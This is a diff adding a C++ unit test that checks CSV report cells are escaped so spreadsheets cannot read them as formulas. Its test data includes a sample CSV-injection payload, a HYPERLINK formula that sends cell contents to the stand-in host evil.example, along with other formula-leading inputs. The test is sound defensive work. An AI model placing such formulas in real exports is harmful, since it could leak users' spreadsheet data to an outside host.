@@ -91,6 +91,34 @@ TEST(CsvFields, QuoteUnquoteJoin) {
     EXPECT_EQ(JoinFields({"a", "", "b;c", "d\"e"}), "a;;\"b;c\";\"d\"\"e\";");
 }
 
+// Names come from files that employees write: a report cell must never be
+// taken for a formula by a spreadsheet, and nothing else may change.
+TEST(CsvFields, ReportTextNeverStartsAFormula) {
+    const std::vector<std::pair<std::string, std::string>> cells = {
+        {"=HYPERLINK(\"http://evil.example/?\"&A1;\"click\")",
+         "\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1;\"\"click\"\")\""},
+        {"+1", "'+1"},
+        {"-cmd", "'-cmd"},
+        {"@SUM(A1)", "'@SUM(A1)"},
+        {"\tx", "'\tx"},
+        {"\rx", "'\rx"},
+        {"plain", "plain"},
+        {"a=b", "a=b"},
+        {"", ""},
+        {"12:30", "12:30"},
+        {"a;b", "\"a;b\""},
+        {"'quoted", "'quoted"},
+    };
+    for (const auto& [name, cell] : cells) {
+        SCOPED_TRACE(name);
+        EXPECT_EQ(QuoteReportText(name), cell);
+        std::string appended = "<";
+        AppendReportText(appended, name);
+        EXPECT_EQ(appended, "<" + cell);
+        EXPECT_EQ(ReportTextValue(UnquoteCsvField(cell)), name);
+    }
+}
+
 TEST(CsvFields, TrimBlanksTakesOnlyTheFourBlanks) {
     EXPECT_EQ(TrimBlanks("\r\n\t  a b \t\r\n"), "a b");
     EXPECT_EQ(TrimBlanks(" \r\n\t"), "");
